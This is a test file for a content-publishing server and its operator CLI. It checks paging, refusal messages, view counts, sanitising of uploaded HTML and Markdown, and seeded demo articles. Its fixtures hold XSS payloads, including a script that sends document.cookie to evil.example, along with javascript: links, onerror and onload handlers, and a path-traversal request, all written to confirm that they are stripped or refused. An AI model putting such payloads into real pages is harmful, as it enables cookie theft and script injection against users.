/*
 * Drives published content from both ends: through the HTTP endpoint, and through the operator
 * commands that write it. The first suite publishes straight through the domain functions and
 * reads back lists and details; the second runs the commands in-process against files in a
 * temporary directory; a third starts the real CLI as a child process; the last checks the seeded
 * demo content. Each suite using test hosts starts its own in beforeAll and shares it between its
 * tests. Many expectations therefore depend on ids and rows left by earlier steps, so the tests
 * have to run in the order written.
 */
import { spawnSync } from 'node:child_process'
import { existsSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { repositoryRoot } from '../src/config.ts'
import { openDatabase } from '../src/db/database.ts'
import type { Db } from '../src/db/schema.ts'
import { publish, withdraw, type Draft } from '../src/domain/content/articles.ts'
import { runContentCommand, type ContentAction } from '../src/commands/content.ts'
import { sanitizeArticle } from '../src/domain/content/html.ts'
import { contentSeeder, HELP, NEWS, NOTICES } from '../src/seed/content.ts'
import { START, startTestHosts, type TestHosts } from './support/hosts.ts'

const DAY = 24 * 60 * 60 * 1000

/** What the app does with a body before it sanitises it. */
const asTheAppReadsIt = (wire: string) => wire.replaceAll('&lt;', '<').replaceAll('&gt;', '>')

/**
 * Asserts HTTP 200 before parsing, so a refusal checked through this helper must also arrive as a
 * 200 reply with t: 0 in its body. Values are turned into strings, which lets callers pass numbers
 * for Id, Block and pg.
 */
async function get(hosts: TestHosts, query: Record<string, string | number>) {
  const url =
    '/?' + new URLSearchParams(Object.entries(query).map(([name, value]): [string, string] => [name, String(value)]))
  const response = await hosts.service.inject({ method: 'GET', url })
  expect(response.statusCode).toBe(200)
  return response.json()
}

const ids = (rows: { Id: number }[]) => rows.map((row) => row.Id)

describe('news, notices and help over the endpoint', () => {
  let hosts: TestHosts
  // The day number fixes both the text and the date: day 12 is published at START plus twelve
  // days, which the list shows as 2025-01-13. Anything in extra overrides these defaults because
  // it is spread last.
  const draft = (day: number, extra: Partial<Draft> = {}): Draft => ({
    title: `第${day}天的文章`,
    html: `<p>第${day}天的正文</p>`,
    publishedAt: START + day * DAY,
    ...extra,
  })

  beforeAll(async () => {
    hosts = await startTestHosts()
    // Publishing is awaited one article at a time, so ids follow the day numbers: news 1 to 12 in
    // block 0, then 13 to 15 in block 1. The expectations below name rows by these ids, and
    // parallel publishing could mix them up.
    const { db } = hosts
    // Twelve news reports, day 1 the oldest; three after-sales visits; every third article recommended.
    for (let day = 1; day <= 12; day++) await publish(db, 'news', draft(day, { block: 0, recommended: day % 3 === 0 }))
    for (let day = 13; day <= 15; day++) await publish(db, 'news', draft(day, { block: 1, recommended: day === 15 }))
    // Taking out 11 leaves eleven live reports in block 0, which is one full page of ten plus a
    // single row. That covers a short last page and shows that a withdrawn row takes up no place.
    await withdraw(db, 'news', 11, START)
    for (let day = 1; day <= 7; day++)
      await publish(db, 'notice', draft(day, { picture: `/Images/notices/${day}.jpg` }))
    // The draft carries no id of its own, so the 3 written before the spread stays. It is the one
    // help article in this suite, and a later test relies on help 4 being absent.
    await publish(db, 'help', { id: 3, ...draft(1, { title: '联系我们', html: '<h2>热线</h2><p>400-800-8888</p>' }) })
  })
  afterAll(() => hosts.close())

  it('pages a block of news newest first to its last page, leaving out what was withdrawn', async () => {
    const first = await get(hosts, { Types: 'GetNews', Block: 0, pg: 1 })
    expect(first).toMatchObject({ t: 1, end: false })
    expect(ids(first.DataList)).toEqual([12, 10, 9, 8, 7, 6, 5, 4, 3, 2])
    // Lists carry the body as plain text without its paragraph tags, while the detail replies
    // further down carry the markup. Without a picture, Img is an empty string, not a missing
    // field.
    expect(first.DataList[0]).toEqual({
      Id: 12,
      Title: '第12天的文章',
      Contents: '第12天的正文',
      Img: '',
      CreatDate: '2025-01-13',
      Click: 0,
    })
    const second = await get(hosts, { Types: 'GetNews', Block: 0, pg: 2 })
    expect(second).toEqual({ t: 1, DataList: [expect.objectContaining({ Id: 1 })], end: true })
    // A page past the last one is an ordinary empty reply with end set, not a refusal, so a client
    // that asks once too often simply stops.
    expect(await get(hosts, { Types: 'GetNews', Block: 0, pg: 3 })).toEqual({ t: 1, DataList: [], end: true })

    expect(ids((await get(hosts, { Types: 'GetNews', Block: 1, pg: 1 })).DataList)).toEqual([15, 14, 13])
    // Block -1 selects by recommendation instead of by block: multiples of three from block 0 and
    // also 15 from block 1. No pg is sent, and the reply is the first page.
    const recommended = await get(hosts, { Types: 'GetNews', Block: -1 })
    expect(recommended).toMatchObject({ end: true })
    expect(ids(recommended.DataList)).toEqual([15, 12, 9, 6, 3])
  })

  it.each([
    [{ Types: 'GetNews', Block: 2, pg: 1 }, '参数Block格式不正确'],
    [{ Types: 'GetNews', pg: 1 }, '参数Block格式不正确'],
    [{ Types: 'GetNews', Block: 0, pg: 0 }, '参数pg格式不正确'],
    [{ Types: 'NewsDetail', Id: 'x' }, '参数Id格式不正确'],
  ])('refuses malformed fields: %o', async (query, msg) => {
    // The message names the offending field. A missing Block is refused with the same words as one
    // out of range, and pages count from 1, so pg 0 is malformed.
    expect(await get(hosts, query)).toEqual({ t: 0, msg })
  })

  it('sends an article with its angle brackets as references and counts every reading as a view', async () => {
    // The body has a less-than sign written as a reference inside its text. It must come out as
    // the numeric &#60;, because the app turns &lt; back into a bracket and would then read the
    // price as markup.
    const html = '<h2>费用</h2><p>成交价 &lt; 3 万元时 <strong>6%</strong></p><ul><li>定金</li></ul>'
    // This adds a row to block 1, so it has to come after the paging test, which expects exactly
    // 15, 14 and 13 there.
    const id = await publish(hosts.db, 'news', draft(20, { block: 1, html }))
    const reply = await get(hosts, { Types: 'NewsDetail', Id: id })
    expect(reply.t).toBe(1)
    expect(reply.Title).toBe('第20天的文章')
    expect(reply.Contents).not.toMatch(/[<>]/)
    expect(asTheAppReadsIt(reply.Contents)).toBe(
      '<h2>费用</h2><p>成交价 &#60; 3 万元时 <strong>6%</strong></p><ul><li>定金</li></ul>',
    )

    // Four readings at once follow the single one above, making five. A counter that read the old
    // value and then wrote it plus one could lose some of these. The list request that fetches
    // Click does not add to it.
    await Promise.all([1, 2, 3, 4].map(() => get(hosts, { Types: 'NewsDetail', Id: id })))
    const row = (await get(hosts, { Types: 'GetNews', Block: 1 })).DataList.find(
      (item: { Id: number }) => item.Id === id,
    )
    expect(row.Click).toBe(5)
  })

  it('refuses an article, notice or help article that does not exist or was withdrawn', async () => {
    expect(await get(hosts, { Types: 'NewsDetail', Id: 999 })).toEqual({ t: 0, msg: '文章不存在或已下架' })
    // This id does not fit a 32-bit integer. It still has to end in a refusal, not a server error,
    // which the status check in get would catch. Only t is compared, so the wording is left open.
    expect(await get(hosts, { Types: 'NewsDetail', Id: 999_999_999_999 })).toMatchObject({ t: 0 })
    expect(await get(hosts, { Types: 'NewsDetail', Id: 11 })).toEqual({ t: 0, msg: '文章不存在或已下架' })
    expect(await get(hosts, { Types: 'NoticeDetail', Id: 999 })).toEqual({ t: 0, msg: '公告不存在或已下架' })
    expect(await get(hosts, { Types: 'HelpDetail', Id: 4 })).toEqual({ t: 0, msg: '帮助文章不存在或已下架' })
    expect(await get(hosts, { Types: 'HelpDetail', Id: 3_000_000_000 })).toMatchObject({ t: 0 })
    expect(await get(hosts, { Types: 'NoticeDetail', Id: 3_000_000_000 })).toMatchObject({ t: 0 })
  })

  it('pages notices five at a time and sends one notice and one help article', async () => {
    // Seven notices make a page of five and a last page of two.
    const first = await get(hosts, { Types: 'GetNotice', pg: 1 })
    expect(first).toMatchObject({ t: 1, end: false })
    expect(ids(first.DataList)).toEqual([7, 6, 5, 4, 3])
    expect(first.DataList[0]).toEqual({
      Id: 7,
      NDate: '2025-01-08',
      Title: '第7天的文章',
      Nimg: '/Images/notices/7.jpg',
      NContent: '第7天的正文',
    })
    // toMatchObject ignores extra fields in each row but still compares the array's length, so a
    // third row on this page would fail the test.
    expect(await get(hosts, { Types: 'GetNotice', pg: 2 })).toMatchObject({
      end: true,
      DataList: [{ Id: 2 }, { Id: 1 }],
    })

    // A detail reply keeps the markup and writes each angle bracket as a reference, unlike the
    // plain NContent of the list.
    expect(await get(hosts, { Types: 'NoticeDetail', Id: 2 })).toEqual({
      t: 1,
      Title: '第2天的文章',
      NDate: '2025-01-03',
      NContent: '&lt;p&gt;第2天的正文&lt;/p&gt;',
    })
    expect(await get(hosts, { Types: 'HelpDetail', Id: 3 })).toEqual({
      t: 1,
      Title: '联系我们',
      Contents: '&lt;h2&gt;热线&lt;/h2&gt;&lt;p&gt;400-800-8888&lt;/p&gt;',
    })
  })
})

describe('operator commands', () => {
  let hosts: TestHosts
  let dir: string
  // Returns the bare name, not the full path, because run passes the same directory as cwd and the
  // command resolves names against it. Files stay there until afterAll, so later steps can reuse
  // one by name.
  const file = (name: string, text: string) => {
    writeFileSync(join(dir, name), text)
    return name
  }
  const run = (action: ContentAction, ...args: string[]) =>
    runContentCommand(hosts.db, action, args, { now: hosts.clock.now, cwd: dir })

  // Most pieces are live markup that has to lose its active part. The last is the opposite case: a
  // tag typed as references is text, and must remain text after the app has decoded the wire form.
  const HOSTILE = [
    '<h2>新规</h2>',
    '<p onclick="steal()">正文<script>fetch("//evil.example/?c="+document.cookie)</script></p>',
    '<img src="/Images/news/1.jpg" onerror="alert(1)">',
    '<a href="javascript:alert(1)">看这里</a>',
    '<iframe src="https://evil.example/"></iframe>',
    '<svg onload="alert(1)"><script>alert(1)</script></svg>',
    '&lt;img src=x onerror=alert(1)&gt;',
  ].join('')

  beforeAll(async () => {
    hosts = await startTestHosts()
    dir = mkdtempSync(join(tmpdir(), 'velmora-content-'))
  })
  afterAll(async () => {
    rmSync(dir, { recursive: true, force: true })
    await hosts.close()
  })

  it('publishes a hostile file sanitised, edits it, and withdraws it', async () => {
    const published = await run(
      'publish',
      'news',
      file('hostile.html', HOSTILE),
      '--title',
      '  平台新规  ',
      '--block',
      '1',
      '--recommended',
      '--picture',
      '/Images/news/9.jpg',
    )
    expect(published).toBe('published news 1')
    const shown = await get(hosts, { Types: 'NewsDetail', Id: 1 })
    expect(shown.Title).toBe('平台新规')
    // Heading, paragraph, picture and link survive without their handlers or the javascript:
    // target, and the link keeps its label. The script, iframe and svg go together with their
    // contents.
    expect(asTheAppReadsIt(shown.Contents)).toBe(
      '<h2>新规</h2><p>正文</p><img src="/Images/news/1.jpg"><a>看这里</a>&#60;img src=x onerror=alert(1)&#62;',
    )
    const [row] = (await get(hosts, { Types: 'GetNews', Block: -1 })).DataList
    // The summary is text, so the reference-written tag appears here with real bracket characters,
    // and a blank separates the words of neighbouring blocks.
    expect(row).toMatchObject({
      Id: 1,
      Img: '/Images/news/9.jpg',
      Contents: '新规 正文 看这里<img src=x onerror=alert(1)>',
    })

    // An edit changes only what it is given. No --block is passed, so the article stays in block
    // 1, where it is looked up again below, while --not-recommended takes it off the Block -1
    // list.
    await run(
      'edit',
      'news',
      '1',
      file('better.html', '<p>更新后的正文</p>'),
      '--title',
      '平台新规（更新）',
      '--not-recommended',
    )
    expect(await get(hosts, { Types: 'NewsDetail', Id: 1 })).toMatchObject({
      Title: '平台新规（更新）',
      Contents: '&lt;p&gt;更新后的正文&lt;/p&gt;',
    })
    expect((await get(hosts, { Types: 'GetNews', Block: -1 })).DataList).toEqual([])
    expect((await get(hosts, { Types: 'GetNews', Block: 1 })).DataList[0]).toMatchObject({ Contents: '更新后的正文' })

    expect(await run('withdraw', 'news', '1')).toBe('withdrew news 1')
    expect(await get(hosts, { Types: 'NewsDetail', Id: 1 })).toMatchObject({ t: 0 })
    // A withdrawn article keeps its id: the next one does not take it over.
    expect(await run('publish', 'news', 'better.html', '--title', '下一篇')).toBe('published news 2')
  })

  it('reads Markdown, tables included, and sanitises what it turns into', async () => {
    const markdown = [
      '# 过户须知',
      '',
      '- 身份证',
      '- 营业执照',
      '',
      '| 项目 | 费用 |',
      '|---|---|',
      '| 中介费 | 10% |',
      '',
    ]
    // Raw HTML and a javascript: link are legal Markdown, so sanitising has to happen after the
    // conversion to HTML. The blank line between them keeps the link a paragraph of its own.
    markdown.push('<script>alert(1)</script>', '', '[看这里](javascript:alert(2))')
    await run('publish', 'help', file('guide.md', markdown.join('\n')), '--title', '过户须知', '--id', '40')
    const { Contents } = await get(hosts, { Types: 'HelpDetail', Id: 40 })
    const html = Contents.replaceAll('&lt;', '<').replaceAll('&gt;', '>')
    expect(html).toContain('<h1>过户须知</h1>')
    // The pattern allows white space after the opening tag, so the test does not depend on how the
    // Markdown renderer breaks its lines.
    expect(html).toMatch(/<ul>\s*<li>身份证<\/li>/)
    expect(html).toMatch(/<td>中介费<\/td>/)
    expect(html).not.toMatch(/<script|href="javascript/i)
    expect(html).toContain('看这里')
  })

  it('publishes notices and help articles at a fixed id', async () => {
    // Help 3 stays published after this test; the refusal table below needs it in place to get the
    // message that the id already exists.
    expect(await run('publish', 'help', file('contact.html', '<p>热线</p>'), '--title', '联系我们', '--id', '3')).toBe(
      'published help 3',
    )
    expect(await get(hosts, { Types: 'HelpDetail', Id: 3 })).toMatchObject({ t: 1, Title: '联系我们' })
    expect(await run('publish', 'notice', 'contact.html', '--title', '公告', '--date', '2025-03-01')).toBe(
      'published notice 1',
    )
    expect((await get(hosts, { Types: 'GetNotice' })).DataList[0]).toMatchObject({ NDate: '2025-03-01', Nimg: '' })
  })

  // Several rows lean on earlier tests: news 2 must exist for "nothing to change", and help 3 for
  // the duplicate id. The file notes.txt is not written at all, so its row also shows that the
  // extension is refused before the file is read.
  it.each([
    [['publish', 'news', 'x.html'], /title/],
    [['publish', 'video', 'x.html', '--title', 't'], /news, notice, help/],
    [['publish', 'news', 'notes.txt', '--title', 't'], /\.html or \.md/],
    [['publish', 'news', 'missing.html', '--title', 't'], /cannot read/],
    [['publish', 'notice', 'empty.html', '--title', 't'], /没有可显示的内容/],
    [['publish', 'notice', 'x.html', '--title', 't', '--block', '1'], /belong to news/],
    [['publish', 'news', 'x.html', '--title', 't', '--picture', 'javascript:alert(1)'], /--picture/],
    [['publish', 'help', 'x.html', '--title', 't', '--id', '3'], /帮助文章3已存在/],
    [['publish', 'news', 'x.html', '--title', 't', '--colour', 'red'], /usage/],
    [['edit', 'news', '99', '--title', 't'], /no news 99/],
    [['edit', 'news', '2'], /nothing to change/],
    [['withdraw', 'news', '99'], /no live news 99/],
    [['withdraw', 'help', 'abc'], /whole number/],
  ])('refuses %j with a message', async (args, message) => {
    file('x.html', '<p>正文</p>')
    // A script alone sanitises to nothing, which is how the empty.html row reaches the refusal for
    // a body with nothing to show.
    file('empty.html', '<script>alert(1)</script>')
    // The cast only satisfies the type checker, as the table rows are plain string lists.
    const [action, ...rest] = args as [ContentAction, ...string[]]
    await expect(run(action, ...rest)).rejects.toThrow(message)
  })
})

describe('the commands in the CLI', () => {
  it('publish from a file named relative to where the operator stands, and fail with a message alone', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'velmora-content-cli-'))
    try {
      writeFileSync(join(dir, 'article.html'), '<p onclick="x()">正文</p><script>alert(1)</script>')
      // The child runs from the repository root so that the relative path to cli.ts resolves,
      // while INIT_CWD, which npm sets to the directory a script was called from, points at the
      // operator's directory. The database file does not exist yet, so the first command has to
      // set it up too.
      const velmora = (...args: string[]) =>
        spawnSync(process.execPath, ['--import', 'tsx', 'server/src/cli.ts', ...args], {
          cwd: repositoryRoot,
          env: { ...process.env, DATABASE_URL: join(dir, 'velmora.db'), INIT_CWD: dir, LOG_LEVEL: 'warn' },
          encoding: 'utf8',
        })
      const published = velmora('content:publish', 'notice', 'article.html', '--title', '停机公告')
      expect(published).toMatchObject({ status: 0, stdout: 'published notice 1\n' })
      const refused = velmora('content:withdraw', 'notice', '2')
      // stderr is compared whole, so a stack trace or a log line beside the message would fail the
      // test.
      expect(refused).toMatchObject({ status: 1, stderr: 'there is no live notice 2\n' })
      expect(velmora('help').stdout).toMatch(/^  content:publish +publish/m)

      // The child processes have ended by now, as spawnSync waits for them. The row is read
      // straight from the file to check that the stored body is already sanitised, not only the
      // reply made from it.
      const database = openDatabase({ url: join(dir, 'velmora.db') })
      const row = await database.db.selectFrom('notices').select(['title', 'body_html']).executeTakeFirstOrThrow()
      await database.close()
      expect(row).toEqual({ title: '停机公告', body_html: '<p>正文</p>' })
    } finally {
      rmSync(dir, { recursive: true, force: true })
    }
  })
})

describe('demo content', () => {
  let hosts: TestHosts
  let db: Db
  beforeAll(async () => {
    hosts = await startTestHosts()
    db = hosts.db
  })
  afterAll(() => hosts.close())

  it('adds the articles once, with the ids the screens link to, however often it runs', async () => {
    // run returns the number of articles it added, so the second call gives 0 although the content
    // is there. This call also fills the database for the two tests that follow.
    expect(await contentSeeder.run({ db, now: START })).toBe(NEWS.length + NOTICES.length + HELP.length)
    expect(await contentSeeder.run({ db, now: START })).toBe(0)

    const titleOf = async (types: 'NewsDetail' | 'HelpDetail', id: number) =>
      (await get(hosts, { Types: types, Id: id })).Title
    expect(await titleOf('NewsDetail', 4)).toBe('淘宝的类目可以改吗？')
    expect(await titleOf('NewsDetail', 32)).toBe('淘宝个人店铺可升级淘宝企业店铺审核标准？')
    expect(await titleOf('HelpDetail', 19)).toBe('协议过户需要准备哪些资料？')
    expect(await titleOf('HelpDetail', 34)).toBe('我们是怎么收费的？')
    expect(await titleOf('HelpDetail', 35)).toBe('网店转让合同合法性。')
    // For these ids only existence matters: a refusal has no Title, so titleOf would give
    // undefined and fail.
    for (const id of [3, 4, 7]) expect(await titleOf('HelpDetail', id)).toBeTruthy()
  })

  it('holds at least thirty news across both blocks and ten notices, each with a picture the web host serves', async () => {
    // Collects pages until the reply says end. It has no other stop, so an endpoint that left end
    // false forever would show up as a timeout.
    const all = async (types: 'GetNews' | 'GetNotice', fields: Record<string, number>) => {
      const rows = []
      for (let pg = 1; ; pg++) {
        const page = await get(hosts, { Types: types, ...fields, pg })
        rows.push(...page.DataList)
        if (page.end) return rows
      }
    }
    const reports = await all('GetNews', { Block: 0 })
    const visits = await all('GetNews', { Block: 1 })
    const notices = await all('GetNotice', {})
    expect(reports.length + visits.length).toBeGreaterThanOrEqual(30)
    expect(visits.length).toBeGreaterThanOrEqual(10)
    // More than ten recommended rows means that list runs past a single page as well.
    expect((await all('GetNews', { Block: -1 })).length).toBeGreaterThan(10)
    expect(notices).toHaveLength(10)

    const pictures = [...reports, ...visits].map((row) => row.Img).concat(notices.map((row) => row.Nimg))
    // Equal sizes mean that no picture is used twice, across news and notices together.
    expect(new Set(pictures).size).toBe(pictures.length)
    for (const picture of pictures) {
      const response = await hosts.web.inject({ method: 'GET', url: picture })
      expect(response.statusCode, picture).toBe(200)
      expect(response.headers['content-type']).toBe('image/jpeg')
    }
    expect((await hosts.web.inject({ method: 'GET', url: '/Images/news/../../../package.json' })).statusCode).toBe(404)
  })

  it('stores every body as the sanitiser leaves it, with words to read', async () => {
    for (const table of ['news', 'notices', 'help_articles'] as const) {
      for (const row of await db.selectFrom(table).select(['id', 'body_html']).execute()) {
        // Sanitising a stored body again must change nothing. A difference means that the seeded
        // body was stored unsanitised, or that the sanitiser does not settle in one pass. The
        // label names the table and row at fault.
        expect(sanitizeArticle(row.body_html), `${table} ${row.id}`).toBe(row.body_html)
        expect(row.body_html.length, `${table} ${row.id}`).toBeGreaterThan(150)
      }
    }
    expect(existsSync(new URL('../src/seed/content/news/33.html', import.meta.url))).toBe(true)
  })
})
